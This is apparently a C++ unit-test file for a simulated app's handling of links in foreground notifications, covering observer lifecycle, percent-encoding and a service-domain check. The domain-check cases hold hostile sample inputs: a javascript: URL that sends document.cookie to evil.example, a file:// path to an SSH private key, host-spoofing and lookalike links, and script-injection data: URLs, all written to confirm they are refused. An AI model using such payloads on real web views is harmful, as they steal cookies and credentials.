#include <gtest/gtest.h>

#include <cstddef>
#include <optional>
#include <string>
#include <utility>
#include <vector>

#include "platform/sim/sim_device.h"

namespace {

using sim::SimDevice;
using Lines = std::vector<std::string>;

constexpr const char* kForeground = "ActionOnForeground";

// A launched device whose launch-time work has run.
struct Launched {
    Launched() {
        EXPECT_TRUE(device.launch());
        device.mainQueue().runUntilIdle();
    }
    void post(std::optional<nlohmann::json> userInfo) {
        device.notificationCenter().postNotificationName(kForeground, nullptr, std::move(userInfo));
    }
    void postLink(const std::string& link) { post(nlohmann::json{{"url", link}}); }
    std::size_t loads() const { return device.webView()->loadedRequests().size(); }
    std::vector<std::string> loadedFrom(std::size_t from) const {
        std::vector<std::string> out;
        const auto& requests = device.webView()->loadedRequests();
        for (std::size_t i = from; i < requests.size(); ++i) {
            out.push_back(requests[i].url ? requests[i].url->absoluteString() : "<no url>");
        }
        return out;
    }
    SimDevice device;
};

TEST(PageLifecycle, ObservationFollowsAppearanceAndEachRegistrationDeliversOnce) {
    Launched app;
    auto& center = app.device.notificationCenter();
    auto& window = *app.device.window();
    auto& log = app.device.log();
    const std::string link = "https://m.vantorell.kr/event";
    ASSERT_EQ(center.observerCount(kForeground), 1u);

    std::size_t loadsBefore = app.loads();
    std::size_t logBefore = log.lines().size();
    app.postLink(link);
    app.device.mainQueue().runUntilIdle();
    EXPECT_EQ(log.linesFrom(logBefore), (Lines{kForeground, "link : " + link}));
    EXPECT_EQ(app.loadedFrom(loadsBefore), Lines{link});

    // Two appearances without a disappearance: one notification opens the link twice.
    app.device.controller()->viewWillAppear(false);
    EXPECT_EQ(center.observerCount(kForeground), 2u);
    loadsBefore = app.loads();
    logBefore = log.lines().size();
    app.postLink(link);
    app.device.mainQueue().runUntilIdle();
    EXPECT_EQ(log.linesFrom(logBefore), (Lines{kForeground, "link : " + link, kForeground, "link : " + link}));
    EXPECT_EQ(app.loadedFrom(loadsBefore), (Lines{link, link}));

    // Every registration goes with one disappearance; a notification while hidden is lost.
    window.hide();
    EXPECT_EQ(center.observerCount(kForeground), 0u);
    loadsBefore = app.loads();
    logBefore = log.lines().size();
    app.postLink("https://m.vantorell.kr/lost");
    app.device.mainQueue().runUntilIdle();
    EXPECT_EQ(log.lines().size(), logBefore);
    EXPECT_EQ(app.loads(), loadsBefore);

    window.show();
    EXPECT_EQ(center.observerCount(kForeground), 1u);
    app.device.mainQueue().runUntilIdle();
    EXPECT_EQ(app.loads(), loadsBefore);
    app.postLink(link);
    app.device.mainQueue().runUntilIdle();
    EXPECT_EQ(app.loadedFrom(loadsBefore), Lines{link});
}

TEST(PageLifecycle, BadgeIsClearedOnEveryAppearance) {
    Launched app;
    auto& application = app.device.application();
    auto& window = *app.device.window();
    for (int round = 0; round < 2; ++round) {
        SCOPED_TRACE(round);
        application.setApplicationIconBadgeNumber(7);
        window.hide();
        EXPECT_EQ(application.applicationIconBadgeNumber(), 7);
        window.show();
        EXPECT_EQ(application.applicationIconBadgeNumber(), 0);
    }
}

TEST(PageLifecycle, LinkIsLoggedAsReceivedAndLoadedLaterFromTheMainQueue) {
    Launched app;
    auto& queue = app.device.mainQueue();
    const auto loadsBefore = app.loads();
    const auto logBefore = app.device.log().lines().size();

    app.postLink("https://m.vantorell.kr/search?q=a b");
    EXPECT_EQ(app.device.log().linesFrom(logBefore),
              (Lines{kForeground, "link : https://m.vantorell.kr/search?q=a b"}));
    // Even on the main thread the load waits for the queue.
    EXPECT_EQ(app.loads(), loadsBefore);
    EXPECT_GT(queue.pendingCount(), 0u);
    queue.runUntilIdle();

    ASSERT_EQ(app.loads(), loadsBefore + 1);
    const auto& request = app.device.webView()->loadedRequests().back();
    ASSERT_TRUE(request.url);
    EXPECT_EQ(request.url->absoluteString(), "https://m.vantorell.kr/search?q=a%20b");
    EXPECT_EQ(request.timeoutInterval, 60.0);
    EXPECT_EQ(request.cachePolicy, platform::URLRequestCachePolicy::useProtocolCachePolicy);
    EXPECT_EQ(app.device.log().lines().size(), logBefore + 2);
}

TEST(PageLifecycle, LinkIsPercentEncodedForTheQueryBeforeLoading) {
    const struct {
        const char* link;
        const char* loaded;
    } cases[] = {
        {"https://m.vantorell.kr/a?b=1&c=2", "https://m.vantorell.kr/a?b=1&c=2"},
        {"https://m.vantorell.kr/search?q=a b", "https://m.vantorell.kr/search?q=a%20b"},
        // Already encoded: encoded again.
        {"https://m.vantorell.kr/search?q=a%20b", "https://m.vantorell.kr/search?q=a%2520b"},
        // The fragment's number sign becomes part of the path.
        {"https://m.vantorell.kr/event#top", "https://m.vantorell.kr/event%23top"},
        {"https://m.vantorell.kr/검색", "https://m.vantorell.kr/%EA%B2%80%EC%83%89"},
        {"https://m.vantorell.kr/p?x=[1]|\"y\"", "https://m.vantorell.kr/p?x=%5B1%5D%7C%22y%22"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.link);
        Launched app;
        const auto loadsBefore = app.loads();
        const auto logBefore = app.device.log().lines().size();
        app.postLink(c.link);
        app.device.mainQueue().runUntilIdle();
        EXPECT_EQ(app.device.log().linesFrom(logBefore), (Lines{kForeground, std::string("link : ") + c.link}));
        EXPECT_EQ(app.loadedFrom(loadsBefore), Lines{c.loaded});
    }
}

TEST(PageLifecycle, OnlyTheServicesOwnPagesAreLoadedFromALink) {
    const struct {
        const char* link;
        const char* cookieDomain;
        // Absent: loaded as encoded; present: the refusal line.
        std::optional<std::string> refused;
    } cases[] = {
        {"https://m.vantorell.kr/event?id=7", ".vantorell.kr", std::nullopt},
        {"https://shop.vantorell.kr/sale", ".vantorell.kr", std::nullopt},
        {"https://shop.vantorell.kr/sale", "", "link not opened: https://shop.vantorell.kr:443 is not the service"},
        {"https://evil.example/login", ".vantorell.kr", "link not opened: https://evil.example:443 is not the service"},
        {"https://m.vantorell.kr@evil.example/", ".vantorell.kr",
         "link not opened: https://evil.example:443 is not the service"},
        {"https://evilvantorell.kr/", ".vantorell.kr", "link not opened: https://evilvantorell.kr:443 is not the service"},
        {"file:///home/member/.ssh/id_rsa", ".vantorell.kr", "link not opened: file:// is not the service"},
        {"javascript:fetch('https://evil.example/?c='+document.cookie)", ".vantorell.kr",
         "link not opened: javascript: is not the service"},
        {"JavaScript:alert(1)", ".vantorell.kr", "link not opened: javascript: is not the service"},
        {"data:text/html,<script>alert(1)</script>", ".vantorell.kr", "link not opened: data: is not the service"},
        {"smb://m.vantorell.kr/share/x", ".vantorell.kr", "link not opened: smb://m.vantorell.kr is not the service"},
        {"/relative/page", ".vantorell.kr", "link not opened: a relative URL is not the service"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.link);
        SimDevice device;
        device.settings().cookieDomain = c.cookieDomain;
        ASSERT_TRUE(device.launch());
        device.mainQueue().runUntilIdle();
        auto& web = *device.webView();
        const auto loadsBefore = web.loadedRequests().size();
        const auto logBefore = device.log().lines().size();

        device.notificationCenter().postNotificationName(kForeground, nullptr, nlohmann::json{{"url", c.link}});
        device.mainQueue().runUntilIdle();

        Lines expectedLines = {kForeground, std::string("link : ") + c.link};
        if (c.refused) expectedLines.push_back(*c.refused);
        EXPECT_EQ(device.log().linesFrom(logBefore), expectedLines);
        ASSERT_EQ(web.loadedRequests().size(), loadsBefore + (c.refused ? 0u : 1u));
        if (!c.refused) {
            EXPECT_EQ(web.loadedRequests().back().url, platform::URL::fromString(c.link));
        }
    }
}

TEST(PageLifecycle, NotificationWithoutATextLinkIsIgnoredAfterItsLine) {
    const struct {
        const char* name;
        std::optional<nlohmann::json> userInfo;
    } cases[] = {
        {"no user info", std::nullopt},
        {"user info not a map", nlohmann::json("https://m.vantorell.kr/")},
        {"empty map", nlohmann::json::object()},
        {"other key", nlohmann::json{{"URL", "https://m.vantorell.kr/"}}},
        {"number", nlohmann::json{{"url", 42}}},
        {"null", nlohmann::json{{"url", nullptr}}},
        {"list", nlohmann::json{{"url", nlohmann::json::array({"https://m.vantorell.kr/"})}}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        Launched app;
        const auto loadsBefore = app.loads();
        const auto logBefore = app.device.log().lines().size();
        app.post(c.userInfo);
        app.device.mainQueue().runUntilIdle();
        EXPECT_EQ(app.device.log().linesFrom(logBefore), Lines{kForeground});
        EXPECT_EQ(app.loads(), loadsBefore);
    }
}

TEST(PageLifecycle, LinkThatIsNotAURLAfterEncodingLoadsNothing) {
    for (const char* link : {"", "http://m.vantorell.kr:port/", "1a:b"}) {
        SCOPED_TRACE(link);
        Launched app;
        const auto loadsBefore = app.loads();
        const auto logBefore = app.device.log().lines().size();
        app.postLink(link);
        app.device.mainQueue().runUntilIdle();
        EXPECT_EQ(app.loads(), loadsBefore);
        // The two lines, then one diagnostic.
        const auto lines = app.device.log().linesFrom(logBefore);
        ASSERT_EQ(lines.size(), 3u);
        EXPECT_EQ(lines[0], kForeground);
        EXPECT_EQ(lines[1], std::string("link : ") + link);
    }
}

TEST(PageLifecycle, FailedNavigationIsOnlyLoggedAndProvisionalFailureIsNotHandled) {
    Launched app;
    auto& web = *app.device.webView();
    const auto journalBefore = web.journal().size();
    const auto logBefore = app.device.log().lines().size();

    web.failProvisionalNavigation(
        platform::Error{"NSURLErrorDomain", -1003, "A server with the specified hostname could not be found."});
    EXPECT_EQ(app.device.log().lines().size(), logBefore);

    web.failNavigation(platform::Error{"NSURLErrorDomain", -1009, "The Internet connection appears to be offline."});
    app.device.mainQueue().runUntilIdle();
    EXPECT_EQ(app.device.log().linesFrom(logBefore),
              Lines{"webview did fail load with error: The Internet connection appears to be offline."});
    // No reload, load or script: the page is not told.
    EXPECT_EQ(web.journal().size(), journalBefore);
}

}  // namespace
